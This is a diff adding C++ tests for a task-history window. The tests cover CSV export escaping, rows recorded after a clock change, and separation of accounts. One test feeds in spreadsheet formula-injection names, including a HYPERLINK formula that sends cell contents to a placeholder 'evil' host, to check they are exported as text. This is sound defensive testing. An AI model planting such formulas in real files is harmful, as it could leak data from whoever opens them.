@@ -299,6 +299,93 @@ TEST_F(HistoryTest, ExportsTheRowsShownAsCsv) {
     EXPECT_EQ(all->size(), 1u + 302u);
 }
 
+// A task named like a formula must not run as one in a spreadsheet that opens the export.
+TEST_F(HistoryTest, FormulaLikeNamesAreExportedAsText) {
+    HistoryFeed feed(file(), 365);
+    feed.recordTaskList(kDemo,
+                        {{.id = "1", .name = "=HYPERLINK(\"http://evil/\"&A1)"},
+                         {.id = "2", .name = "@SUM(A1)"},
+                         {.id = "3", .name = "-2+3"}},
+                        At(0));
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
+    Settle();
+    ASSERT_TRUE(window->exportCsv("events.csv"));
+    const std::string text = ReadFile("events.csv");
+    EXPECT_THAT(text, HasSubstr(",\"'=HYPERLINK(\"\"http://evil/\"\"&A1)\","));
+    const auto records = ParseCsv(std::string_view(text).substr(3));
+    ASSERT_TRUE(records);
+    ASSERT_EQ(records->size(), 4u);
+    EXPECT_EQ((*records)[1][1], "'-2+3");
+    EXPECT_EQ((*records)[2][1], "'@SUM(A1)");
+    EXPECT_EQ((*records)[3][1], "'=HYPERLINK(\"http://evil/\"&A1)");
+    // The window shows the names as they are.
+    EXPECT_EQ(Column(Rows(*window), HistoryModel::TaskColumn).back(),
+              "=HYPERLINK(\"http://evil/\"&A1)");
+}
+
+// The clock went back an hour while the window was open: the rows recorded since carry earlier
+// times than those shown. The table, scrolled to its end, and the export hold every row once.
+TEST_F(HistoryTest, AfterTheClockWentBackEveryRowShowsOnce) {
+    HistoryFeed feed(file(), 365);
+    feed.recordTaskList(kDemo, Tasks(300, false), At(0));
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
+    Settle();
+    HistoryModel& model = Rows(*window);
+    ASSERT_EQ(model.rowCount(), HistoryModel::kPageSize);
+    std::vector<TaskSeen> twoFail = Tasks(300, false);
+    twoFail[0].failing = true;
+    twoFail[1].failing = true;
+    feed.recordTaskList(kDemo, twoFail, At(-3600));
+    Settle();
+    EXPECT_EQ(Column(model, HistoryModel::EventColumn).front(), "异常");
+
+    ASSERT_TRUE(window->exportCsv("all.csv"));
+    const auto all = ParseCsv(std::string_view(ReadFile("all.csv")).substr(3));
+    ASSERT_TRUE(all);
+    EXPECT_EQ(all->size(), 1u + 302u);
+
+    QScrollBar* scroll = EventsTable(*window)->verticalScrollBar();
+    for (int turn = 0; turn < 20 && model.canFetchMore({}); ++turn) {
+        scroll->setValue(scroll->maximum());
+        Settle();
+    }
+    std::set<std::int64_t> ids;
+    for (const history::Event& row : model.rows()) {
+        ids.insert(row.id);
+    }
+    EXPECT_EQ(model.rowCount(), 302);
+    EXPECT_EQ(ids.size(), 302u);
+}
+
+// Another account's task of the same id (here: the same user name on another service) neither
+// shades this task's chart nor shows under this task in the filter.
+TEST_F(HistoryTest, TheChartAndTheFilterKeepAccountsApart) {
+    WriteFile("1.zv", "<report>" + FullRow("2026-12-01", "90", "120", "30", "900") +
+                          FullRow("2026-12-02", "100", "110", "20", "800") + "</report>");
+    HistoryFeed feed(file(), 365);
+    const history::AccountKey other{.service = "http://other.example/api", .userName = "demo"};
+    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
+    feed.recordTaskList(other, Tasks(1, false), At(0));
+    feed.recordTaskList(other, Tasks(1, true), At(10 * 3600));
+    feed.recordTaskList(other, Tasks(1, false), At(22 * 3600));
+
+    ChartWindow chart("任务1", std::string("1.zv"));
+    ShowOutagesOnChart(chart, feed, DemoTask("1").task);
+    EXPECT_THAT(ShadedSpans(chart), testing::IsEmpty());
+    ChartWindow otherChart("任务1", std::string("1.zv"));
+    ShowOutagesOnChart(otherChart, feed, {.account = other, .taskKey = "1"});
+    EXPECT_EQ(ShadedSpans(otherChart),
+              (std::vector<history::AxisSpan>{{.left = 0.25, .right = 0.75}}));
+
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, DemoTask("1")));
+    Settle();
+    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn), std::vector<std::string>{"新增"});
+    auto* tasks = window->findChild<QComboBox*>("comboTask");
+    EXPECT_EQ(tasks->count(), 3);
+    EXPECT_EQ(tasks->currentText(), "任务1（1） — demo @ http://127.0.0.1:9");
+    EXPECT_GE(tasks->findText("任务1（1） — demo @ http://other.example/api"), 0);
+}
+
 TEST_F(HistoryTest, AFailedExportSaysWhereAndWhy) {
     HistoryFeed feed(file(), 365);
     feed.recordTaskList(kDemo, Tasks(1, false), At(0));
